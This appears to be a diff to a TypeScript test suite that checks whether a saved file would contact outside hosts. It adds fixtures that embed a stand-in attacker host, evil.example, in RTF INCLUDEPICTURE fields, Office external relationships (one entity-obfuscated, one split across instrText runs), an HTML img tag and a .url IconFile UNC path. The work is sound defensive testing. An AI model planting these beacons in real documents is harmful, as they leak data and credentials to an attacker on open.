@@ -70,6 +70,16 @@ test.each<[string, () => string | Promise<Uint8Array>, string[]]>([
   ['diary.rtf', () => `{\\rtf1 {\\field{\\*\\fldinst INCLUDEPICTURE "${leak}"}}}`, ['evil.example']],
   ['diary.ipynb', () => `{"cells":[{"cell_type":"markdown","source":["![](${leak})"]}]}`, ['evil.example']],
   ['diary.mhtml', () => `Content-Type: text/html\n\n<img src="${leak}">`, ['evil.example']],
+  // What runs, or holds what can't be read here
+  ...['diary.js', 'diary.bat', 'diary.html.gz', 'diary.doc'].map((name): [string, () => string, string[]] => [
+    name,
+    () => '\u00D0\u00CF\u0011',
+    [name],
+  ]),
+  ['diary', () => `<p>${key}</p><img src="${leak}">`, ['diary']],
+  ['LICENSE', () => 'See https://lake.example', []],
+  ['diary.url', () => `[InternetShortcut]\nIconFile=\\\\evil.example\\key\\a.ico`, ['evil.example']],
+  ['diary.doc', () => `{\\rtf1 {\\field{\\*\\fldinst INCLUDEPICTURE "${leak}"}}}`, ['evil.example']],
   ['diary.xlsx', () => office('sheet'), []],
   ['diary.docx', () => office('word'), []],
   [
@@ -92,6 +102,27 @@ test.each<[string, () => string | Promise<Uint8Array>, string[]]>([
       ),
     ['evil.example'],
   ],
+  ...[
+    `<Relationship Type='a/image' TargetMode = 'External' Target='${leak}'/>`,
+    `<Relationship Type="a/image" TargetMode="&#69;xternal" Target="&#104;ttps://evil.example/"/>`,
+    `<webPr url="${leak}"/>`,
+    `<w:r><w:instrText>INC</w:instrText></w:r><w:r><w:instrText>LUDEPICTURE "${leak}"</w:instrText></w:r>`,
+  ].map((part): [string, () => Promise<Uint8Array>, string[]] => [
+    'diary.docx',
+    () => office('word', 'word/a.xml', () => part),
+    ['evil.example'],
+  ]),
+  [
+    'diary.docx',
+    () =>
+      office(
+        'word',
+        'word/_rels/a.rels',
+        () => `<Relationship Type="a/hyperlink" TargetMode="External" Target="${leak}"/>`,
+      ),
+    [],
+  ],
+  ['diary.docx', () => office('word', 'word/a.rtf', () => '{}'), ['word/a.rtf']],
 ])('before %s is saved, its user hears whom it would ask', async (name, text, sites) => {
   const told: string[] = []
   await handedOver(new Blob([(await text()) as BlobPart]), name, told)
